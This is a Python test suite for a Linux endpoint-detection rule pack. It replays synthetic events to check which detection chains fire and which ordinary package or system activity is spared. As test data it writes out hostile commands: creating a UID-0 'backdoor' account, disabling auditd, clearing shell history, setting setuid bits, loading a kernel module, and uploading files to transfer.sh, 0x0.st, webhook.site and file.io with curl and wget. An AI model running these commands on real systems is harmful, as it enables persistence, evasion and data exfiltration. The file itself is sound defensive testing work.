#!/usr/bin/env python3
"""The Linux baseline pack replayed: for each chain, recorded events that must
fire it and the nearest ordinary work that must not (package tooling, the
system's own readers, the agent's own files and rule removal, look-alike
command lines). Runs the built korvane-replay with --chains on each case.

  linux_pack_replay_test.py --korvane-replay PATH --chains PACK
"""

import argparse
import json
import os
import shutil
import subprocess
import sys
import tempfile
import unittest

T0 = 1765800000.0
ARGS = None


def event(kind, pid, name, cmdline="", t=0.0, ppid=1, lineage=(), path=None, ip=None, port=None,
          **extra):
    return {"event_type": kind, "timestamp": T0 + t, "pid": pid, "ppid": ppid,
            "process_name": name, "process_cmdline": cmdline, "lineage": list(lineage),
            "file_path": path, "remote_ip": ip, "remote_port": port, "dns_host": None,
            "extra": extra}


def write(path, name="bash", pid=500, **kw):
    kw.setdefault("lineage", [400])
    return event("FILE_WRITE", pid, name, name, path=path, source="fanotify", **kw)


def spawn(cmdline, name=None, pid=500, parent="bash", **kw):
    kw.setdefault("lineage", [400])
    return event("PROCESS_SPAWN", pid, name or os.path.basename(cmdline.split()[0]), cmdline, ppid=kw["lineage"][0],
                 parent_name=parent, **kw)


def connect(ip, pid=500, name="python3", t=1.0, lineage=(400,)):
    return event("NETWORK_CONNECT", pid, name, name, t=t, ip=ip, port=443, lineage=lineage)


def shadow_read(name, pid=500, path="/etc/shadow"):
    return write(path, name=name, pid=pid, access="read")


def signal(sender, sig):
    return event("PROCESS_SIGNAL", 700, sender, sender, lineage=[400], signal=sig,
                 target_pid="900", target_name="korvane")


# chain -> cases that must fire it, each a list of events.
FIRES = {
    "linux_cron_file_written": [[write("/etc/cron.d/evil")], [write("/etc/crontab")],
                                [write("/var/spool/cron/crontabs/root", name="crontab")],
                                [write("/etc/cron.daily/x")]],
    "linux_systemd_unit_written": [[write("/etc/systemd/system/evil.service")],
                                   [write("/home/u/.config/systemd/user/x.service")],
                                   [write("/usr/lib/systemd/system/x.service")]],
    "linux_authorized_keys_written": [[write("/root/.ssh/authorized_keys")],
                                      [write("/home/u/.ssh/authorized_keys2", name="cat")]],
    "linux_authorized_keys_written_by_service": [[
        spawn("sh -c id", name="sh", pid=201, parent="nginx", lineage=[200, 100]),
        write("/root/.ssh/authorized_keys", pid=202, lineage=[201, 200, 100], t=2.0)]],
    "linux_shell_profile_written": [[write("/home/u/.bashrc")], [write("/root/.profile")],
                                    [write("/etc/profile.d/evil.sh")], [write("/etc/bash.bashrc")]],
    "linux_ld_preload_written": [[write("/etc/ld.so.preload", name="sh")]],
    "linux_boot_script_written": [[write("/etc/rc.local")], [write("/etc/init.d/evil")],
                                  [write("/etc/update-motd.d/99-evil")]],
    "linux_autostart_entry_written": [[write("/home/u/.config/autostart/x.desktop")]],
    "linux_sudoers_written": [[write("/etc/sudoers.d/evil")], [write("/etc/sudoers")]],
    "linux_pam_config_written": [[write("/etc/pam.d/sshd", name="vi")]],
    "linux_setuid_bit_set": [[spawn("chmod u+s /var/lib/x")], [spawn("chmod 4755 /var/lib/x")],
                             [spawn("chmod g+s,o-w /var/lib/x")], [spawn("chmod 06755 /x")],
                             [spawn("chmod -v a+rxs /x")]],
    "linux_account_created": [[spawn("useradd -r -o -u 0 -M backdoor")],
                              [spawn("usermod -aG sudo eve")], [spawn("adduser eve", name="adduser")]],
    "linux_kernel_module_loaded": [[spawn("insmod /var/lib/rk.ko")], [spawn("modprobe rk")]],
    "linux_shadow_read": [[shadow_read("cat")], [shadow_read("python3", path="/etc/gshadow")]],
    "linux_shadow_read_then_egress": [[shadow_read("python3"), connect("203.0.113.9")]],
    "linux_audit_disabled": [[spawn("auditctl -D")], [spawn("/sbin/auditctl -e 0")],
                             [spawn("auditctl -W /etc/shadow -p r -k varnel_cred")],
                             [spawn("systemctl stop auditd")],
                             [spawn("service auditd stop", name="service")]],
    "linux_agent_signalled": [[signal("bash", "SIGKILL")], [signal("kill", "SIGSTOP")],
                              [signal("python3", "SIGTERM")]],
    "linux_agent_files_modified": [[write("/opt/varnel-bastrel/korvane", name="cp")],
                                   [write("/etc/varnel-bastrel/chains.d/off.yaml")],
                                   [write("/lib/systemd/system/korvane.service")],
                                   [write("/usr/share/varnel-bastrel/chains/linux-baseline.yaml")]],
    "linux_shell_history_cleared": [[spawn("bash -c history -c")],
                                    [spawn("rm -f /root/.bash_history", name="rm")],
                                    [spawn("ln -sf /dev/null /home/u/.bash_history", name="ln")],
                                    [spawn("bash -c export HISTFILESIZE=0")],
                                    [spawn("sh -c set +o history", name="sh")]],
    "linux_exec_from_shared_memory": [[event("FILE_EXECUTE", 500, "x", "/dev/shm/x",
                                             path="/dev/shm/x", lineage=[400])]],
    "linux_memfd_exec": [[spawn("3", name="3", exe_state="memfd")]],
    "linux_deleted_binary_exec": [[spawn("/var/lib/x 1", name="x", exe_state="deleted")]],
    "linux_archive_then_egress": [[
        spawn("tar czf /var/lib/k.tgz /root/.ssh", name="tar", pid=501),
        connect("203.0.113.9", pid=502, name="curl")]],
    "linux_upload_tool_to_file_host": [
        [spawn("curl -T /etc/hosts https://transfer.sh/h", name="curl"), connect("203.0.113.9",
                                                                                 name="curl")],
        [spawn("curl -s -F file=@/etc/hosts https://0x0.st", name="curl"),
         connect("203.0.113.9", name="curl")],
        [spawn("curl https://webhook.site/x --data-binary @/etc/hosts", name="curl"),
         connect("203.0.113.9", name="curl")],
        [spawn("wget --post-file=/etc/hosts https://file.io", name="wget"),
         connect("203.0.113.9", name="wget")]],
}

# chain -> ordinary work that must not fire it.
SPARED = {
    "linux_cron_file_written": [[write("/etc/cron.d/pkg", name="dpkg")],
                                [write("/etc/cron.d/pkg.dpkg-new")],
                                [write("/etc/cron.d/x", access="read")]],
    "linux_systemd_unit_written": [[write("/lib/systemd/system/pkg.service", name="dpkg")],
                                   [write("/etc/systemd/system/x.service", name="systemctl")],
                                   [write("/run/systemd/system/session-1.scope", name="systemd")]],
    "linux_authorized_keys_written_by_service": [[
        spawn("sh -c id", name="sh", pid=201, parent="bash", lineage=[200, 100]),
        write("/root/.ssh/authorized_keys", pid=202, lineage=[201, 200, 100], t=2.0)]],
    "linux_shell_profile_written": [[write("/etc/profile.d/pkg.sh", name="dpkg")]],
    "linux_ld_preload_written": [[write("/etc/ld.so.preload", name="dpkg")]],
    "linux_sudoers_written": [[write("/etc/sudoers.d/pkg", name="dpkg")]],
    "linux_pam_config_written": [[write("/etc/pam.d/common-auth", name="pam-auth-update")]],
    "linux_setuid_bit_set": [[spawn("chmod 755 /x")], [spawn("chmod 0644 /x")],
                             [spawn("chmod 1777 /x")], [spawn("chmod u+x /x")]],
    "linux_account_created": [[spawn("useradd --system -M _svc", parent="adduser")],
                              [spawn("useradd -m eve", parent="useradd")]],
    "linux_kernel_module_loaded": [[spawn("modprobe -q -- veth", parent="kworker/u4:1")],
                                   [spawn("modprobe -r rk")]],
    "linux_shadow_read": [[shadow_read(n)] for n in
                          ("sshd", "unix_chkpwd", "su", "sudo", "cron", "chpasswd", "useradd",
                           "gdm-session-wor", "systemd-logind", "dpkg", "sshd-session",
                           "dpkg-preconfigu", "userdel")]
    + [[write("/etc/shadow", name="vipw")]],
    "linux_shadow_read_then_egress": [[shadow_read("python3"), connect("10.0.0.5")],
                                      [shadow_read("python3"), connect("::")],
                                      [shadow_read("sshd"), connect("203.0.113.9", name="sshd")]],
    "linux_audit_disabled": [[spawn("auditctl -W /home/u/.ssh -p r -k varnel_cred",
                                    parent="korvane")],
                             [spawn("auditctl -D -k varnel_cred", parent="systemd")],
                             [spawn("auditctl -l")], [spawn("auditctl -s")],
                             [spawn("systemctl status auditd")]],
    "linux_agent_signalled": [[signal("systemd", "SIGTERM")], [signal("bash", "SIGCHLD")],
                              [signal("bash", "SIGCONT")]],
    "linux_agent_files_modified": [[write("/opt/varnel-bastrel/events.log", name="korvane")],
                                   [write("/opt/varnel-bastrel/registry/patterns.json",
                                          name="korvane")],
                                   [write("/opt/varnel-bastrel/korvane", name="dpkg")],
                                   [write("/opt/varnel-bastrel/korvane.dpkg-new")]],
    "linux_shell_history_cleared": [[spawn("bash -c history | tail")],
                                    [spawn("cat /root/.bash_history", name="cat")]],
    "linux_exec_from_shared_memory": [[event("FILE_EXECUTE", 500, "x", "/var/lib/x",
                                             path="/var/lib/x", lineage=[400])]],
    "linux_memfd_exec": [[spawn("/usr/bin/true", name="true")]],
    "linux_deleted_binary_exec": [[spawn("/usr/bin/true", name="true", exe_state="memfd")]],
    "linux_archive_then_egress": [[spawn("tar czf /var/lib/src.tgz /home/u/src", name="tar"),
                                   connect("203.0.113.9", name="curl")]],
    "linux_upload_tool_to_file_host": [
        [spawn("curl -fsSL https://transfer.sh/x -o /var/lib/x", name="curl"),
         connect("203.0.113.9", name="curl")],
        [spawn("curl -T /etc/hosts https://example.org/h", name="curl"),
         connect("203.0.113.9", name="curl")],
        [spawn("curl -T /etc/hosts https://transfer.sh/h", name="curl"),
         connect("192.168.1.7", name="curl")]],
}

# chain -> a case the classifier reports but marks as expected (SOFT_SUPPRESS).
GRADED = {
    "linux_shell_profile_written": [write("/home/new/.bashrc", name="useradd")],
    "linux_sudoers_written": [write("/etc/sudoers", name="visudo")],
}


class LinuxPackReplayTest(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.dir = tempfile.mkdtemp(prefix="pack-replay-")
        cls.pack = os.path.join(cls.dir, os.path.basename(ARGS.chains))
        shutil.copyfile(ARGS.chains, cls.pack)
        os.chmod(cls.pack, 0o644)

    @classmethod
    def tearDownClass(cls):
        shutil.rmtree(cls.dir, ignore_errors=True)

    def replay(self, events, extra_chains=()):
        stream = "".join(json.dumps(e) + "\n" for e in events)
        chains = [a for c in (self.pack, *extra_chains) for a in ("--chains", c)]
        result = subprocess.run([ARGS.korvane_replay] + chains, input=stream,
                                capture_output=True, text=True, timeout=60)
        self.assertEqual(result.returncode, 0, result.stderr)
        self.assertNotIn("refused", result.stderr)
        return [json.loads(line) for line in result.stdout.splitlines() if line.strip()]

    def test_the_pack_loads_whole(self):
        result = subprocess.run([ARGS.korvane_replay, "--chains", self.pack], input="",
                                capture_output=True, text=True, timeout=60)
        self.assertEqual(result.returncode, 0, result.stderr)
        self.assertEqual(result.stderr.strip(), "")

    def test_each_chain_has_cases(self):
        import yaml  # python3-yaml
        ids = {c["id"] for c in yaml.safe_load(open(ARGS.chains))["chains"]}
        self.assertEqual(ids, set(FIRES))
        self.assertLessEqual(set(SPARED), ids)

    def test_techniques_fire_their_chain(self):
        for chain, cases in FIRES.items():
            for events in cases:
                with self.subTest(chain=chain, first=events[0]["process_cmdline"] or
                                  events[0]["file_path"]):
                    ids = [m["chain_id"] for m in self.replay(events)]
                    self.assertIn(chain, ids)

    def test_ordinary_work_is_spared(self):
        for chain, cases in SPARED.items():
            for events in cases:
                with self.subTest(chain=chain, first=events[0]["process_name"] + " " +
                                  (events[0]["file_path"] or events[0]["process_cmdline"])):
                    ids = [m["chain_id"] for m in self.replay(events)]
                    self.assertNotIn(chain, ids)

    def test_expected_writers_are_reported_as_expected(self):
        for chain, events in GRADED.items():
            with self.subTest(chain=chain):
                matches = [m for m in self.replay(events) if m["chain_id"] == chain]
                self.assertEqual(len(matches), 1)
                self.assertEqual(matches[0]["defensive_context"]["verdict"], "SOFT_SUPPRESS")
                self.assertFalse(matches[0]["defensive_context"]["enforce_safe"])


class TuningExampleTest(unittest.TestCase):
    """The example tuning file: the built-in credential_read_any_egress off, its
    copy bound to the process family and blind to the package manager's
    downloads."""

    setUpClass = classmethod(LinuxPackReplayTest.setUpClass.__func__)
    tearDownClass = classmethod(LinuxPackReplayTest.tearDownClass.__func__)
    replay = LinuxPackReplayTest.replay

    def test_tuned_copy(self):
        tuning = os.path.join(self.dir, "tune.yaml")
        shutil.copyfile(ARGS.tuning, tuning)
        os.chmod(tuning, 0o644)
        key = write("/home/u/.ssh/id_ed25519", name="ssh-keygen", pid=600, lineage=[410, 400])
        apt = event("NETWORK_CONNECT", 700, "http", "/usr/lib/apt/methods/http", t=5.0,
                    ip="203.0.113.80", port=80, lineage=[690, 400], parent_name="apt-get")
        thief = [write("/home/u/.aws/credentials", name="python3", pid=800, access="read"),
                 connect("203.0.113.9", pid=800)]
        cases = [([key, apt], (), {"credential_read_any_egress"}),
                 ([key, apt], (tuning,), set()),
                 (thief, (tuning,), {"credential_read_family_egress"}),
                 ([key, connect("::", pid=601, name="sshd", lineage=(400,))], (tuning,), set())]
        for events, extra, want in cases:
            with self.subTest(events=[e["process_name"] for e in events], tuned=bool(extra)):
                got = {m["chain_id"] for m in self.replay(events, extra)}
                self.assertEqual(got & {"credential_read_any_egress",
                                        "credential_read_family_egress"}, want)


def main():
    global ARGS
    p = argparse.ArgumentParser(description=__doc__.split("\n\n")[0])
    p.add_argument("--korvane-replay", required=True)
    p.add_argument("--chains", required=True)
    p.add_argument("--tuning", required=True, help="the example tuning file")
    ARGS, rest = p.parse_known_args()
    loader = unittest.defaultTestLoader
    suite = unittest.TestSuite([loader.loadTestsFromTestCase(LinuxPackReplayTest),
                                loader.loadTestsFromTestCase(TuningExampleTest)])
    result = unittest.TextTestRunner(verbosity=2, stream=sys.stdout).run(suite)
    return 0 if result.wasSuccessful() else 1


if __name__ == "__main__":
    sys.exit(main())
